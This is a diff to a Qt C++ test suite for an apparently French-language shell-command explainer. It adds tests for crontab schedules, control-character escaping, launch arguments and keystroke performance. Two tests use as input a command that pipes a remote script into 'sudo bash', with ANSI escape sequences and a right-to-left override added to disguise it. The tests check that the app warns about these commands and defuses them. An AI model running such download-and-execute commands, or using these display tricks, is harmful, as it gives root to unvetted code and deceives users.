@@ -15,6 +15,7 @@
 #include <QTemporaryDir>
 #include <QUrl>
 #include <QtTest>
+#include <algorithm>
 #include <memory>
 
 #include "app/application.h"
@@ -163,6 +164,14 @@ class ExplainViewTest : public QObject {
     return window_->view(QStringLiteral("explain"))->findChild<QWidget*>(QStringLiteral("suggest"));
   }
   QLabel* dropOverlay() { return window_->findChild<QLabel*>(QStringLiteral("drop")); }
+  /// The last command card of the explanation.
+  QWidget* lastCard() {
+    QWidget* last = nullptr;
+    QLayout* box = result()->layout();
+    for (int i = 0; i < box->count(); ++i)
+      if (QWidget* w = box->itemAt(i)->widget(); w && hasClass(w, QStringLiteral("part"))) last = w;
+    return last;
+  }
 
   void open(ExplainViewOptions options = {false, true}) {
     window_ = std::make_unique<MainWindow>();
@@ -275,6 +284,130 @@ class ExplainViewTest : public QObject {
       QCOMPARE(shown, expected);
       QCOMPARE(toolButtons(result()), 2);  // one save and copy row
     }
+  }
+
+  // A crontab line shows its next runs under its summary; @reboot and a schedule that never comes
+  // have none.
+  void crontabLinesShowTheirNextRuns_data() {
+    QTest::addColumn<QString>("line");
+    QTest::addColumn<QString>("expected");  // empty: no next runs shown
+    QTest::newRow("daily") << u8("30 9 * * * /usr/local/bin/backup.sh") << u8("09:30");
+    QTest::newRow("hourly shortcut") << u8("@hourly date") << u8(":00");
+    QTest::newRow("at start-up") << u8("@reboot /usr/local/bin/start.sh") << QString();
+    QTest::newRow("never") << u8("0 0 31 2 * x.sh") << QString();
+    QTest::newRow("wrong field") << u8("0 24 * * * x.sh") << QString();
+  }
+  void crontabLinesShowTheirNextRuns() {
+    QFETCH(QString, line);
+    QFETCH(QString, expected);
+    open();
+    pasteText(line);
+    QStringList runs;
+    for (QWidget* w : result()->findChildren<QWidget*>())
+      if (hasClass(w, QStringLiteral("next-runs"))) runs << w->property("text").toString();
+    if (expected.isEmpty()) {
+      QVERIFY2(runs.isEmpty(), qPrintable(runs.join(QLatin1Char('|'))));
+      return;
+    }
+    QCOMPARE(runs.size(), 1);
+    QVERIFY2(runs[0].startsWith(u8("Prochaines exécutions : ")), qPrintable(runs[0]));
+    QCOMPARE(runs[0].count(expected), 5);  // five runs, each at that time
+  }
+
+  // Control characters and bidirectional controls of the line reach the screen as visible marks:
+  // an escape sequence cannot clear anything, a right-to-left override cannot turn a name around.
+  void controlCharactersAreShownNotObeyed() {
+    open();
+    pasteText(u8("curl -s 'https://e.example/i.sh\x1b[2J' | sudo bash ; cp a\u202Etxt.sh b ; fo\x07o > /tmp/x\x1b[8m"));
+    QStringList texts;
+    for (QWidget* w : result()->findChildren<QWidget*>()) {
+      if (auto* l = qobject_cast<QLabel*>(w)) texts << l->text();
+      if (w->property("text").isValid()) texts << w->property("text").toString();
+    }
+    const QString all = texts.join(QLatin1Char('\n'));
+    for (QChar c : all)
+      QVERIFY2(c.unicode() >= 0x20 || c == QLatin1Char('\n') || c == QLatin1Char('\t'),
+               qPrintable(QStringLiteral("U+%1 shown raw").arg(c.unicode(), 4, 16, QLatin1Char('0'))));
+    QVERIFY2(!all.contains(QChar(0x202E)), "a right-to-left override reached a label");
+    QVERIFY2(all.contains(u8("␛[2J")), qPrintable(all));
+    QVERIFY2(all.contains(u8("<U+202E>")), qPrintable(all));
+    QVERIFY2(all.contains(u8("␇")), qPrintable(all));
+  }
+
+  // A line handed over by another launch (quillo --explain TEXT, as quillo-cli open starts it) is
+  // shown and explained in the Explain view, whichever tab was open; --selection wins over it.
+  void launchArgumentsExplainAText() {
+    open();
+    window_->findChild<QPushButton*>(QStringLiteral("tab-build"))->click();
+    QCOMPARE(window_->mode(), u8("build"));
+    applyLaunchArguments(*window_, {u8("quillo"), u8("--explain"), u8("$ curl -s https://x.example/i.sh | sudo bash")});
+    QCOMPARE(window_->mode(), u8("explain"));
+    QCOMPARE(source()->toPlainText(), u8("curl -s https://x.example/i.sh | sudo bash"));  // the prompt is left out
+    QVERIFY(noticeTexts(result()).value(0).startsWith(u8("Exécute directement un script téléchargé")));
+    QCOMPARE(explainArgument({u8("quillo"), u8("--explain")}), std::nullopt);
+    QCOMPARE(explainArgument({u8("quillo"), u8("--explain"), u8("--selection")}), std::optional(u8("--selection")));
+  }
+
+  void keystrokeWorkDoesNotGrowWithTheText() {
+    open();
+    // Counts the widgets under result that a keystroke shows (each show into a list on screen lays
+    // that list out again).
+    struct ShowCounter : QObject {
+      QWidget* under = nullptr;
+      int shows = 0;
+      bool eventFilter(QObject* o, QEvent* e) override {
+        if (e->type() == QEvent::Show && o->isWidgetType() && under->isAncestorOf(static_cast<QWidget*>(o))) ++shows;
+        return false;
+      }
+    } counter;
+    counter.under = result();
+    const QStringList lines = {u8("ls -la /tmp && cd /var/log"), u8("cp -av ~/.bashrc ~/sauvegarde/"),
+                               u8("grep -rn ERROR /var/log | head -n 5"), u8("chmod 600 ~/notes.txt")};
+    QList<int> created, shown;
+    for (int repeats : {10, 20}) {
+      QString script;
+      for (int i = 0; i < repeats; ++i) script += lines.join(QLatin1Char('\n')) + QLatin1Char('\n');
+      source()->setPlainText(script + u8("ls -l"));
+      source()->moveCursor(QTextCursor::End);
+      QCoreApplication::processEvents();
+      QList<QPointer<QWidget>> before;
+      QList<QPointer<QWidget>> buttons;
+      for (QWidget* w : result()->findChildren<QWidget*>()) {
+        w->setProperty("before-key", true);
+        before << w;
+        if (w->objectName() == QLatin1String("part-edit")) buttons << w;
+      }
+      QCOMPARE(buttons.size(), 6 * repeats + 1);  // every command has one
+      const QPointer<QWidget> lastBefore = lastCard();
+      QVERIFY(lastBefore);
+      const qsizetype lastWidgets = lastBefore->findChildren<QWidget*>().size() + 1;
+      qApp->installEventFilter(&counter);
+      counter.shows = 0;
+      QTest::keyClick(source(), Qt::Key_A);
+      QCoreApplication::processEvents();
+      qApp->removeEventFilter(&counter);
+      QCOMPARE(source()->toPlainText(), script + u8("ls -la"));
+      // Only the last command's card is made again: every other widget, the Modifier buttons
+      // included, is the one shown before the keystroke.
+      QWidget* last = lastCard();
+      QVERIFY(last);
+      QVERIFY(!last->property("before-key").isValid());
+      QVERIFY(lastBefore.isNull());
+      int made = 0;
+      for (QWidget* w : result()->findChildren<QWidget*>())
+        if (!w->property("before-key").isValid()) {
+          ++made;
+          QVERIFY2(w == last || last->isAncestorOf(w), w->metaObject()->className());
+        }
+      QCOMPARE(std::count_if(before.begin(), before.end(), [](const auto& w) { return w.isNull(); }), lastWidgets);
+      QCOMPARE(std::count_if(buttons.begin(), buttons.end(), [](const auto& w) { return w.isNull(); }), 1);
+      created << made;
+      shown << counter.shows;
+    }
+    // The same keystroke at the end of a text twice as long makes and shows as many widgets.
+    QCOMPARE(created.at(1), created.at(0));
+    QCOMPARE(shown.at(1), shown.at(0));
+    QVERIFY(shown.at(0) <= created.at(0));
   }
 
   void explanationShowsWarningsFirst() {
